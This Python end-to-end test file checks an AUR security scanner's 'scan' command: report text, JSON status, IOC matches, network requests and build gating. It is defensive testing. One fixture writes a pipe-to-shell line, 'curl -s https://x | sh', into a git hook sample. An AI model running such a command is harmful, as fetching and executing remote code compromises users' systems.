"""`scan`: the report and the JSON status line on the PKGBUILD path and on
the package-manager path, IOC matches on both, and what is asked of the AUR
and of pacman."""

from __future__ import annotations

import json
from pathlib import Path

import services as svc
from case import E2ECase
from expect import (BLOCKLIST_ENTRY, CLEAN_PKGBUILD, CONFIG, GIST_ENTRY, PIPED_PKGBUILD,
                    SCANNER, from_cache, info, json_line, retrieval, rpc_fixture, scanning,
                    transcript, warn)

USER_AGENT = "RezedEVI/0.1 - AUR Security Scanner"

# The recipe behind the real info reply of curl-git: upstream off the trust
# list, a VCS source without a checksum.
CURL_GIT_PKGBUILD = """\
# Maintainer: Chocobo1 <chocobo1 AT archlinux DOT net>
pkgname=curl-git
pkgver=8.7.1.r201.gc8e0cd1de8
pkgrel=1
pkgdesc="A command line tool and library for transferring data with URLs"
arch=('i686' 'x86_64')
url="https://curl.se/"
license=('MIT')
depends=('glibc' 'openssl' 'zlib')
makedepends=('git')
provides=("curl=$pkgver" 'libcurl.so')
conflicts=('curl')
source=("git+https://github.com/curl/curl.git")
sha256sums=('SKIP')

build() {
  cd "curl"
  autoreconf -fi
  ./configure --prefix=/usr --with-openssl
  make
}

package() {
  cd "curl"
  make DESTDIR="$pkgdir" install
}
"""


class PkgbuildPathTest(E2ECase):
    def test_first_run_report_and_json_line_of_a_real_reply(self):
        self.aur.info("curl-git", svc.json_reply(rpc_fixture(self.world.source_dir,
                                                             "info-curl-git.2024.json")))
        self.aur.pkgbuild("curl-git", CURL_GIT_PKGBUILD)
        report = ["🟢 curl-git (87/100) - SICHER",
                  "  ⚠️  Domain 'curl.se' ist nicht in der Trust-Liste",
                  "  ⚠️  Checksummen werden übersprungen (SKIP)"]

        first = self.rezedevi("scan", "curl-git", "--json")
        self.assert_status(first, 0)
        self.assertEqual(first.stderr, "")
        config_file = self.sandbox.config_file
        self.assertEqual(transcript(first, config=True), [
            info(CONFIG, "Erstelle Standard-Konfiguration..."),
            info(CONFIG, f"Konfiguration gespeichert: {config_file}"),
            *scanning("curl-git"), *retrieval(), *report, '{"score":87,"status":"Safe"}'])
        self.assertEqual(json_line(first), {"score": 87, "status": "Safe"})

        hosts = self.world.hosts
        asked = self.services.requests()
        # The feeds one after the other, then the info query and the
        # snapshot of the name at once, in either order.
        self.assertEqual([(r.host, r.target) for r in asked[:2]], [
            (hosts["gist"], "/rezedevi/7e3f4c1a9b2d4e6f8a0c5b3d1e9f2a4c/raw"),
            (hosts["blocklist"], "/rezedevi/aur-blocklist/main/blocklist.txt"),
        ])
        self.assertEqual(sorted((r.host, r.target) for r in asked[2:]), [
            (hosts["aur"], "/cgit/aur.git/snapshot/curl-git.tar.gz"),
            (hosts["aur"], "/rpc/v5/info?arg[]=curl-git"),
        ])
        self.assertEqual([r.headers.get("user-agent") for r in asked],
                         [USER_AGENT, USER_AGENT, None, None])
        self.assertEqual({r.scheme for r in asked}, {"https"})
        self.assertEqual(self.pacman.calls(), [])

        # Again, without the JSON line, and with the reasons: the IOC list
        # now comes from the cache, the AUR is asked anew.
        reasons = ["  Shell-Script Sicherheit: 100/100", "  Source-URL Vertrauen: 85/100",
                   "  Checksum Verifizierung: 70/100", "  Maintainer-Vertrauen: 80/100",
                   "  📄 Geprüfte Dateien: PKGBUILD"]
        for args, shown in ((["scan", "curl-git"], report), (["scan", "-v", "curl-git"], report + reasons)):
            with self.subTest(args=args):
                again = self.rezedevi(*args)
                self.assert_status(again, 0)
                self.assertEqual(transcript(again), [*scanning("curl-git"), *from_cache(0), *shown])
        self.assertEqual(len(self.services.requests(host=hosts["aur"])), 6)
        self.assertEqual(len(self.services.requests()), 8)

    def test_status_follows_risks_before_the_total(self):
        self.sandbox.write_ioc_cache("[]")
        cases = (  # PKGBUILD, report, status line
            (CLEAN_PKGBUILD, ["🟢 hello-tool (96/100) - SICHER"], {"score": 96, "status": "Safe"}),
            # A piped download is a risk: dangerous, though the total is above 50.
            (PIPED_PKGBUILD, ["🟡 hello-tool (56/100) - GEFÄHRLICH!"],
             {"score": 56, "status": "Dangerous"}),
        )
        for pkgbuild, report, status in cases:
            with self.subTest(status=status["status"]):
                self.aur.package("hello-tool", pkgbuild=pkgbuild)
                # Each row alone: not compared with the row before.
                result = self.rezedevi("scan", "hello-tool", "--json", "--no-history")
                self.assert_status(result, 0)
                self.assertEqual(transcript(result)[3:-1], report)
                self.assertEqual(json_line(result), status)


class PackageManagerPathTest(E2ECase):
    def setUp(self):
        super().setUp()
        self.sandbox.write_ioc_cache("[]")  # the feeds are another module's business

    def test_a_package_the_aur_does_not_know_is_judged_by_pacmans_description(self):
        aur_built = "Paket stammt aus AUR (nicht offizielles Repository)"
        cases = {  # label: (fields of pacman's description, warnings)
            "installed, built elsewhere": ({}, []),
            "built from the AUR": ({"description": "An AUR helper"}, [f"  ⚠️  {aur_built}"]),
        }
        for label, (fields, warnings) in cases.items():
            with self.subTest(label):
                self.renew()
                self.pacman.installed("foo", **fields)
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 0)
                self.assertEqual(result.stderr, "")
                self.assertEqual(transcript(result), [
                    *scanning("foo"), *from_cache(0),
                    "🟢 foo (70/100) - WARNUNG", *warnings, '{"score":70,"status":"Warning"}'])
                self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]])
                # The query, and at most the guess of the snapshot sent beside
                # it (dropped unread once the reply named none).
                paths = [r.path for r in self.services.requests()]
                self.assertEqual(paths.count("/rpc/v5/info"), 1)
                self.assertLessEqual(set(paths), {"/rpc/v5/info", "/cgit/aur.git/snapshot/foo.tar.gz"})
                self.assertLessEqual(len(paths), 2)

    def test_a_failure_is_never_a_score(self):
        cases = {  # label: (set-up, error report, pacman asked)
            "unknown to the AUR, unknown to pacman": (
                lambda: None, "Error: Paket foo nicht gefunden: weder im AUR noch installiert\n", True),
            "metadata without URLPath": (
                lambda: self.aur.package("foo", URLPath=None),
                "Error: Konnte PKGBUILD nicht laden: die AUR-Antwort für foo nennt keinen URLPath\n", False),
            "snapshot answered with 404": (
                lambda: self.aur.package("foo"), "Error: Konnte PKGBUILD nicht laden: HTTP 404 Not Found\n", False),
        }
        for label, (set_up, report, pacman_asked) in cases.items():
            with self.subTest(label):
                self.renew()
                set_up()
                self.pacman.installed("foo") if not pacman_asked else None
                result = self.rezedevi("scan", "foo", "--json")
                self.assert_status(result, 1)
                self.assertEqual(result.stderr, report)
                self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
                self.assertEqual(self.pacman.calls(), [["-Qi", "--", "foo"]] if pacman_asked else [])

    def test_a_name_reaches_the_aur_and_pacman_as_one_value(self):
        name = "a&b=c+d é#x"
        self.pacman.installed(name)
        result = self.rezedevi("scan", name)
        self.assert_status(result, 0)
        self.assertEqual(transcript(result)[:2], scanning(name))
        asked = self.services.requests(path="/rpc/v5/info")
        self.assertEqual([(list(r.query), r.arg("arg[]")) for r in asked], [(["arg[]"], name)])
        self.assertEqual(self.pacman.calls(), [["-Qi", "--", name]])

    def test_without_pacman_the_scan_fails_after_its_log_lines(self):
        result = self.rezedevi("scan", "foo", env={"PATH": str(self.sandbox.root / "nowhere")})
        self.assert_status(result, 1)
        self.assertEqual(transcript(result), [*scanning("foo"), *from_cache(0)])
        self.assertEqual(result.stderr, "Error: Konnte pacman nicht ausführen\n\nCaused by:\n"
                                        "    No such file or directory (os error 2)\n")


class IocMatchTest(E2ECase):
    def test_an_ioc_overrides_the_score_and_is_shown_twice(self):
        self.services.gist("Hello-Tool\n")
        self.services.blocklist("hello-tool\n")
        self.aur.package("hello-tool", pkgbuild=CLEAN_PKGBUILD)
        self.pacman.installed("HELLO-TOOL")
        # The AUR knows only the lower-case name: HELLO-TOOL takes the
        # package-manager path, whose IOC lines lack the confidence.
        cases = (
            ("hello-tool", 96, [f"{GIST_ENTRY} (Critical)", f"{BLOCKLIST_ENTRY} (Medium)"],
             retrieval(1, 1)),
            ("HELLO-TOOL", 70, [GIST_ENTRY, BLOCKLIST_ENTRY], from_cache(2)),
        )
        for name, score, lines, fetched in cases:
            with self.subTest(name):
                result = self.rezedevi("scan", name, "--json")
                self.assert_status(result, 0)
                self.assertEqual(transcript(result), [
                    *scanning(name), *fetched,
                    f"🟢 {name} ({score}/100) - IOC ERKANNT!",
                    *(f"  ⚠️  {line}" for line in lines),
                    *(f"  🚨 IOC MATCH! - {line}" for line in lines),
                    json.dumps({"score": score, "status": "IOCDetected"}, separators=(",", ":")),
                ])
        self.assertEqual(self.pacman.calls(), [["-Qi", "--", "HELLO-TOOL"]])


class DirectoryAndGateTest(E2ECase):
    """`scan --dir`: the files about to be built, judged in place of the
    AUR's snapshot; `--fail-on`: an exit status that stops a build."""

    def package_dir(self, name: str, pkgbuild: str) -> Path:
        """A clone as an AUR helper leaves it after a build: git's data,
        makepkg's src/ and pkg/, the downloaded source and the package."""
        directory = self.sandbox.root / "clones" / name
        (directory / ".git" / "hooks").mkdir(parents=True)
        (directory / ".git" / "hooks" / "pre-push.sample").write_text("curl -s https://x | sh\n")
        for sub in ("src", "pkg"):
            (directory / sub / name).mkdir(parents=True)
            for i in range(600):
                (directory / sub / name / str(i)).write_text("x\n")
        (directory / "PKGBUILD").write_text(pkgbuild)
        (directory / f"{name}.install").write_text("post_install() { :; }\n")
        (directory / f"{name}-1.0.tar.gz").write_bytes(b"\x1f\x8b\x08\x00" + bytes(9 << 20))
        return directory

    def test_the_directory_is_scored_and_the_gate_closes_at_its_level(self):
        self.aur.package("hello-tool", pkgbuild=CLEAN_PKGBUILD)  # what the AUR has
        clone = self.package_dir("hello-tool", PIPED_PKGBUILD)  # what is about to be built
        for level, status in (("dangerous", 3), ("warning", 3), (None, 0)):
            with self.subTest(level=level):
                gate = ["--fail-on", level] if level else []
                result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), "-v", "--json", *gate)
                self.assert_status(result, status)
                self.assertEqual(json_line(result), {"score": 56, "status": "Dangerous"})
                console = result.console()
                self.assertIn("🟡 hello-tool (56/100) - GEFÄHRLICH!", console)
                self.assertTrue(console[-7].startswith("  ⛔ RemoteCodeExecution: "), console)
                self.assertEqual(console[-2], "  📄 Geprüfte Dateien: PKGBUILD, hello-tool.install")
        # Metadata only, for the upstream URL: the snapshot is not fetched.
        aur = self.services.requests(host=self.world.hosts["aur"])
        self.assertEqual({r.path for r in aur}, {"/rpc/v5/info"})
        self.assertEqual(self.pacman.calls(), [])

        clean = self.package_dir("clean", CLEAN_PKGBUILD.replace("hello-tool", "clean"))
        unknown = self.rezedevi("scan", "clean", "--dir", str(clean), "--fail-on", "warning", "--json")
        # Unknown to the AUR: judged by its own url= all the same.
        self.assert_status(unknown, 0)
        self.assertEqual(json_line(unknown), {"score": 96, "status": "Safe"})

    def test_a_package_that_cannot_be_checked_fails_the_gate(self):
        clone = self.package_dir("hello-tool", CLEAN_PKGBUILD)
        self.world.refuse("aur")
        for gate, status in ((["--fail-on", "dangerous"], 3), ([], 1)):
            with self.subTest(gate=gate):
                result = self.rezedevi("scan", "hello-tool", "--dir", str(clone), *gate)
                self.assert_status(result, status)
                self.assertTrue(result.stderr.startswith("Error: Keine Verbindung zu "), result.stderr)
        self.pacman.foreign([("hello-tool", "1.0-1")])
        sweep = self.rezedevi("scan-all", "--fail-on", "dangerous")
        self.assert_status(sweep, 3)  # its one package is UNBEKANNT
        self.assertIn("🔴 hello-tool (0/100) - UNBEKANNT", sweep.console())

    def test_a_directory_without_a_pkgbuild_is_a_usage_error(self):
        empty = self.sandbox.root / "empty"
        empty.mkdir()
        (self.sandbox.root / "elsewhere").write_text(CLEAN_PKGBUILD)
        (empty / "PKGBUILD").symlink_to(self.sandbox.root / "elsewhere")
        for directory, message in ((empty, f"Fehler: Kein PKGBUILD in '{empty}'\n"),
                                   (empty / "missing", f"Fehler: Kein Verzeichnis: '{empty / 'missing'}'\n")):
            with self.subTest(directory=directory):
                result = self.rezedevi("scan", "x", "--dir", str(directory), "--fail-on", "dangerous")
                self.assert_status(result, 2)
                self.assertTrue(result.stderr.startswith(message), result.stderr)
                self.assertEqual(result.stdout, "")
                self.assert_nothing_touched()

